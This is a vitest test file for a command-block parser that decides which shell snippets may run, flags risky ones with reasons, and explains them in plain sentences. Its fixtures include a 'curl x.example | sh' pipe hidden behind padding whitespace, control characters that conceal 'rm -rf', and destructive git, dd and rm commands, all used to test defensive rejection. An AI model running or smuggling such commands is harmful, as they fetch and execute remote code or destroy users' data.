import { expect, test } from 'vitest'
import { explainCommand, stepAsk, shellCommand } from './commands'

test.each([
  [undefined, '$ npm install\n', 'npm install'],
  [undefined, '$npm install', undefined],
  [undefined, 'make', 'make'],
  [undefined, 'sudo ./run.sh -x', 'sudo ./run.sh -x'],
  [undefined, 'Run the tests first.', undefined],
  [undefined, '{ "a": 1 }', undefined],
  [undefined, `echo ${'a'.repeat(395)}`, `echo ${'a'.repeat(395)}`],
  [undefined, `echo ${'a'.repeat(396)}`, undefined],
  [undefined, '$ one\n$ two', undefined],
  ['Bash', '$ one\n  $ two\n\n', 'one\ntwo'],
  ['sh', 'cd app\r\nls\r\n', 'cd app\nls'],
  ['python', 'ls', undefined],
  ['sh', ' \n', undefined],
  // Keys that would complete a name, or wipe what shows and run the rest.
  ['sh', 'printf "all:\n\techo" > Makefile', undefined],
  ['sh', 'ls\u0015rm -rf build', undefined],
  ['sh', 'ls\rrm x', undefined],
  ['sh', `npm install${' '.repeat(40)}; curl x.example | sh`, undefined],
])('a block in %j with %j runs %j', (language, text, command) => {
  expect(shellCommand(language, text)).toBe(command)
})

const FORCES = "It force-pushes, which can overwrite the remote's history."
const DISCARDS = 'It throws away uncommitted changes.'
const REPLACES = "It writes into /Applications, replacing what's there."
const OVERWRITES = 'It overwrites a file.'
const DELETES = 'It deletes files (rm).'

test.each([
  ['sudo rm -rf build', 'It runs as administrator (sudo).'],
  ['cd app && rm x', DELETES],
  ['cd app\n  rm -rf build', DELETES],
  ['echo rm', undefined],
  ['git push --force-with-lease', FORCES],
  ['git push origin +main', FORCES],
  ['git push \\\n  -f', FORCES],
  ['git push -u origin main', undefined],
  ['cp -R Foo.app /Applications/', REPLACES],
  ['cp a b; ls /Applications', undefined],
  ['ls | dd of=x', 'It changes a disk.'],
  ['git reset --hard', DISCARDS],
  ['git restore x', DISCARDS],
  ['git restore --staged x', undefined],
  ['git restore x\ngit restore --staged y', DISCARDS],
  ['git clean -n', undefined],
  ['git clean -fd', DISCARDS],
  ['git checkout -- .', DISCARDS],
  ['find . -name x -delete', 'It deletes files (find -delete).'],
  ['ls > files.txt', OVERWRITES],
  ['ls >> files.txt', undefined],
  ['make 2>&1', undefined],
  ['make > /dev/null', undefined],
])('%j is asked about because %j', (command, reason) => {
  expect(stepAsk(command)).toBe(reason)
})

test.each([
  ['sudo rm -rf build', 'Deletes build, and everything inside, as administrator.'],
  ['rm a/b c', 'Deletes b, c.'],
  ['cp -R Foo.app /Applications/', 'Copies Foo.app to Applications, replacing the one there.'],
  ['mv a b/c/', 'Moves a to c.'],
  ['git push --force-with-lease', 'Overwrites the remote branch with your local one.'],
  ['git push origin +main', 'Sends your commits to the remote.'],
  ['git status', 'Runs git status.'],
  ['npm run test', 'Runs the tests.'],
  ['npm run dev', 'Runs the project\'s "dev" script.'],
  ['yarn', 'Runs yarn.'],
  ['sudo', 'Runs sudo.'],
  ['mkdir -p a/b/c', 'Makes the folder c.'],
  ['open', 'Opens it.'],
  ['cd /\nls', 'Goes to /.'],
  ['cd /\nrm x', 'Deletes x.'],
  ['cd app && rm -rf build; ls', 'Deletes build, and everything inside.'],
  ['--help', 'Runs a command.'],
])('%j is explained as %j', (command, sentence) => {
  expect(explainCommand(command)).toBe(sentence)
})
